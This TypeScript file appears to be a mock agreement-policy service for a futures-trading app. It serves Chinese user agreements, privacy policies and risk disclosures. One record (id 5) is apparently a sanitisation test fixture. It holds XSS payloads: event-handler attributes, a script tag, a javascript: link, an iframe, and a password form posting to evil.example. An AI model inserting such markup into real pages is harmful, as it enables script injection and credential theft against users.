import { fail, ok } from '../types'
import type { BusinessServiceTable } from '../types'
import type { AgreementType } from '@/core/agreements'

/**
 * Agreement kinds: 1 the user agreement, 2 the privacy policy, 3 the electronic-trading risk
 * statement, 6 the risk notice of cloud condition orders, 7 the risk disclosure of
 * stop-profit/stop-loss orders.
 */
export interface AgreementRecord {
  id: number
  type: AgreementType
  title: string
  version: string
  publishTime: string
  content: string
}

/** Every published text, oldest first; the last of each kind is in force. */
export const AGREEMENTS: readonly AgreementRecord[] = [
  {
    id: 3,
    type: 1,
    title: '用户协议',
    version: '1.0',
    publishTime: '2025-06-01 09:00:00',
    content:
      '<h3>Halvik 用户协议</h3><p>欢迎使用 Halvik 期货行情交易客户端。</p><p>您在使用本应用前，请仔细阅读本协议的全部内容。</p>',
  },
  {
    id: 4,
    type: 2,
    title: '隐私政策',
    version: '1.0',
    publishTime: '2025-06-01 09:00:00',
    content:
      '<h3>Halvik 隐私政策</h3><p>我们仅为提供行情与交易服务收集必要的信息。</p><p>未经您的同意，我们不会向第三方提供您的个人信息。</p>',
  },
  {
    // An older version whose markup a page must never let act.
    id: 5,
    type: 1,
    title: '用户协议',
    version: '1.0.1',
    publishTime: '2025-09-01 09:00:00',
    content:
      '<h3 onclick="window.__hit=1">Halvik 用户协议（2025 年 9 月版）</h3>' +
      '<p><strong>请仔细阅读</strong>本协议。<img src="x" onerror="window.__hit=2"></p>' +
      '<script>window.__hit=3</script><iframe src="https://evil.example/"></iframe>' +
      '<p><a href="javascript:window.__hit=4">查看详情</a></p>' +
      '<form action="https://evil.example/"><input type="password" name="p"><button>确认</button></form>',
  },
  {
    id: 7,
    type: 1,
    title: '用户协议',
    version: '1.1',
    publishTime: '2026-03-01 09:00:00',
    content:
      '<h3>Halvik 用户协议（2026 年修订）</h3><p>欢迎使用 Halvik 期货行情交易客户端。</p><p>本次修订补充了交易服务与风险提示的相关条款。</p><p>期货交易有风险，入市需谨慎。</p>',
  },
  {
    id: 8,
    type: 2,
    title: '隐私政策',
    version: '1.1',
    publishTime: '2026-03-01 09:00:00',
    content:
      '<h3>Halvik 隐私政策（2026 年修订）</h3><p>我们仅为提供行情与交易服务收集必要的信息，包括设备标识与网络状态。</p><p>您可以在“我的-设置”中管理授权。</p>',
  },
  {
    id: 9,
    type: 3,
    title: '电子化交易风险揭示书',
    version: '1.0',
    publishTime: '2026-01-05 09:00:00',
    content:
      '<h3>电子化交易风险揭示书</h3><p>尊敬的客户：通过网上交易系统进行期货交易，除期货交易本身的风险外，还存在以下风险：</p><ol><li>因互联网、通信线路或设备故障，交易指令可能延迟、中断或无法执行；</li><li>您的账号、密码可能因泄露或被盗用而造成损失；</li><li>行情信息可能因传输原因出现延迟或错误。</li></ol><p>请您妥善保管交易账号与密码，并在充分理解上述风险后进行交易。</p>',
  },
  {
    id: 10,
    type: 6,
    title: '云条件单风险提示',
    version: '1.0',
    publishTime: '2025-08-01 09:00:00',
    content:
      '<h3>云条件单风险提示</h3><p>条件单由服务器在条件满足时代为报单，因行情跳空、网络或系统故障，委托可能无法按预期价格成交或无法触发。</p>',
  },
  {
    id: 11,
    type: 7,
    title: '止盈止损风险揭示',
    version: '1.0',
    publishTime: '2025-08-01 09:00:00',
    content:
      '<h3>止盈止损风险揭示</h3><p>止盈止损单触发后以设定的价格方式报单，行情剧烈波动时成交价可能与触发价相差较大。</p>',
  },
  {
    id: 12,
    type: 6,
    title: '云条件单风险提示',
    version: '1.1',
    publishTime: '2026-02-01 09:00:00',
    content:
      '<h3>云条件单风险提示（2026 年修订）</h3><p>条件单由服务器在条件满足时代为报单，触发不代表成交。</p><ol><li>行情跳空时可能以不利价格成交；</li><li>网络或系统故障时可能无法触发；</li><li>条件单有效期届满后自动失效。</li></ol>',
  },
  {
    id: 13,
    type: 7,
    title: '止盈止损风险揭示',
    version: '1.1',
    publishTime: '2026-02-01 09:00:00',
    content:
      '<h3>止盈止损风险揭示（2026 年修订）</h3><p>止盈止损单保存在服务器上，触发后按设定方式报单。</p><ol><li>持仓变化后请核对止盈止损单的数量；</li><li>行情剧烈波动时成交价可能与触发价相差较大。</li></ol>',
  },
]

function summary({
  content: _content,
  ...rest
}: AgreementRecord): Omit<AgreementRecord, 'content'> {
  return rest
}

/** agreementPolicyService: the texts in force and one text by id. */
export const AGREEMENT_POLICY_SERVICE: BusinessServiceTable = {
  service: 'agreementPolicyService',
  operations: {
    /** {types: [kind, …]} → the text in force of each kind, in the order asked. */
    listLast: (req) => {
      const types = req.body.types
      if (!Array.isArray(types) || types.length === 0) return fail('1000', '协议类型不能为空')
      const latest = types.map((t) => AGREEMENTS.filter((a) => a.type === Number(t)).at(-1))
      if (latest.some((a) => a === undefined)) return fail('1000', '协议类型不存在')
      return ok(latest.map((a) => summary(a as AgreementRecord)))
    },
    /** {id} → the whole text. */
    get: (req) => {
      const id = Number(req.body.id)
      const found = AGREEMENTS.find((a) => a.id === id)
      return found ? ok(found) : fail('51505', '协议不存在')
    },
  },
}
